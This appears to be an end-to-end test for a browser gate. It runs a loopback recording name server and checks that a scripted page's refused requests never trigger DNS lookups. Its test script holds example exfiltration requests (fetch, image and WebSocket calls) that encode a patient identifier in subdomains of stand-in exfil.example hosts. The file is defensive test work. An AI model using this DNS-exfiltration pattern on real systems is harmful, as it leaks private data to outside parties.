// A name can carry data out by itself: a scripted page that asks for
// patient-kim-010-1234.exfil.example leaks it to whoever answers DNS, even when the request is
// refused afterwards. The engine here resolves names through a recording name server on loopback;
// the requests the gate refuses must never reach it.
import { createSocket, type Socket } from "node:dgram";
import { Resolver } from "node:dns/promises";
import { mkdtemp, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";
import assert from "node:assert/strict";
import type { BrowserPane } from "../pane/browser-pane.js";
import type { TabRecord } from "../pane/tab-record.js";
import { quietPaneHost } from "../pane/test-support/quiet-host.js";
// The end-to-end test runs the real engine; the code under test speaks only to the port.
// eslint-disable-next-line no-restricted-imports
import { startChromiumEngine, type ChromiumEngine } from "../platform/chromium/chromium-engine.js";
// eslint-disable-next-line no-restricted-imports
import { startFixtureServer, type FixtureServer } from "../platform/chromium/test-support/fixture-server.js";
// eslint-disable-next-line no-restricted-imports
import { TEST_HOSTS, waitFor } from "../platform/chromium/test-support/test-engine.js";
import { HostClassifier } from "./host-classifier.js";
import { openGatedPane } from "./test-support/gated-pane.js";

interface RecordingNameServer {
  readonly port: number;
  /** Every name asked, lower case, in arrival order. */
  readonly asked: string[];
  close(): void;
}

/** The question's name of a DNS query: length-prefixed labels after the 12-byte header. */
function queryName(packet: Buffer): string | undefined {
  const labels: string[] = [];
  let at = 12;
  while (at < packet.length) {
    const length = packet[at] ?? 0;
    if (length === 0) return labels.join(".").toLowerCase();
    if (length > 63) return undefined;
    labels.push(packet.subarray(at + 1, at + 1 + length).toString("latin1"));
    at += 1 + length;
  }
  return undefined;
}

/** Records each query and answers it "no such name", at once. */
async function startRecordingNameServer(): Promise<RecordingNameServer> {
  const asked: string[] = [];
  const socket: Socket = createSocket("udp4");
  socket.on("message", (packet, from) => {
    const name = queryName(packet);
    if (name !== undefined) asked.push(name);
    if (packet.length < 12) return;
    const answer = Buffer.from(packet);
    // A response, recursion available, NXDOMAIN; no answer records.
    answer[2] = 0x80 | ((packet[2] ?? 0) & 0x01);
    answer[3] = 0x83;
    answer.writeUInt16BE(0, 6);
    answer.writeUInt16BE(0, 8);
    answer.writeUInt16BE(0, 10);
    socket.send(answer, from.port, from.address);
  });
  await new Promise<void>((resolve) => socket.bind(0, "127.0.0.1", () => resolve()));
  return { port: socket.address().port, asked, close: () => socket.close() };
}

async function evaluate(tab: TabRecord, script: string): Promise<unknown> {
  const result = await tab.wc.evaluate(script, { awaitPromise: true });
  assert.ok(result.ok, result.ok ? "" : result.error);
  return result.value;
}

describe("names of refused requests on a real engine", () => {
  let engine: ChromiumEngine;
  let userDataDir: string;
  let server: FixtureServer;
  let dns: RecordingNameServer;
  let pane: BrowserPane;
  const page = (host: string): string => `http://${host}:${server.port}/page`;

  before(async () => {
    dns = await startRecordingNameServer();
    server = await startFixtureServer();
    server.route("/page", "<title>page</title><p>page</p>");
    const resolver = new Resolver({ timeout: 2000, tries: 1 });
    resolver.setServers([`127.0.0.1:${dns.port}`]);
    userDataDir = await mkdtemp(join(tmpdir(), "velko-dns-leak-"));
    const started = await startChromiumEngine({
      userDataDir,
      headless: (process.env.VELKO_DESKTOP_HEADLESS ?? "1") === "1",
      browserPath: process.env.VELKO_DESKTOP_BROWSER ?? "/usr/bin/chromium",
      hostRules: TEST_HOSTS.map((host) => ({ host, address: "127.0.0.1" })),
      resolveName: async (name) => {
        const answers = await Promise.allSettled([resolver.resolve4(name), resolver.resolve6(name)]);
        const addresses = answers.flatMap((answer) => (answer.status === "fulfilled" ? answer.value : []));
        if (addresses.length === 0) throw Object.assign(new Error(`no address for ${name}`), { code: "ENOTFOUND" });
        return addresses;
      },
    });
    if (!started.ok) throw new Error(started.error);
    engine = started.engine;
    const win = engine.createWindow({ width: 1200, height: 800, title: "dns leak" });
    const chrome = await engine.createView({ partition: engine.partition("velko-ui") });
    ({ pane } = openGatedPane({
      host: quietPaneHost({ win, chrome }),
      partition: engine.partition("persist:team-dns-browser"),
      classifier: new HostClassifier({ testPublic: TEST_HOSTS }),
      createView: (options) => engine.createView(options),
    }));
  });

  after(async () => {
    pane?.dispose();
    await engine?.close();
    await server?.close();
    dns?.close();
    if (userDataDir) await rm(userDataDir, { recursive: true, force: true });
  });

  it("asks no name server for a scripted page's requests to sites nobody allowed", async () => {
    const scripted = await pane.createTab(page("a.test"));
    // The control's tab is made first: while a tab is scripted, a new top-level site is asked about.
    const plain = await pane.createTab(page("b.test"));
    scripted.scripted = true;
    const outcomes = await evaluate(
      scripted,
      `Promise.all([
        fetch("http://patient-kim-010-1234.exfil.example/fetch").then(() => "loaded", () => "failed"),
        fetch("https://patient-kim-010-1234.tls.exfil.example/fetch", { mode: "no-cors" }).then(() => "loaded", () => "failed"),
        new Promise((done) => {
          const image = new Image();
          image.onload = () => done("loaded");
          image.onerror = () => done("failed");
          image.src = "http://patient-kim-010-1234.image.exfil.example/pixel";
        }),
        new Promise((done) => {
          const socket = new WebSocket("ws://patient-kim-010-1234.socket.exfil.example/");
          socket.onopen = () => done("loaded");
          socket.onerror = () => done("failed");
        }),
      ])`,
    );
    assert.deepEqual(outcomes, ["failed", "failed", "failed", "failed"]);

    // The control: an unscripted tab of another site may load from a new name, which is looked up.
    await evaluate(
      plain,
      `fetch("http://control.lookup.example/x", { mode: "no-cors" }).then(() => "loaded", () => "failed")`,
    );
    await waitFor(() => dns.asked.includes("control.lookup.example"), "the control name to be looked up");
    assert.deepEqual(
      dns.asked.filter((name) => name.includes("exfil")),
      [],
      "the name server heard a refused request's name",
    );
  });
});
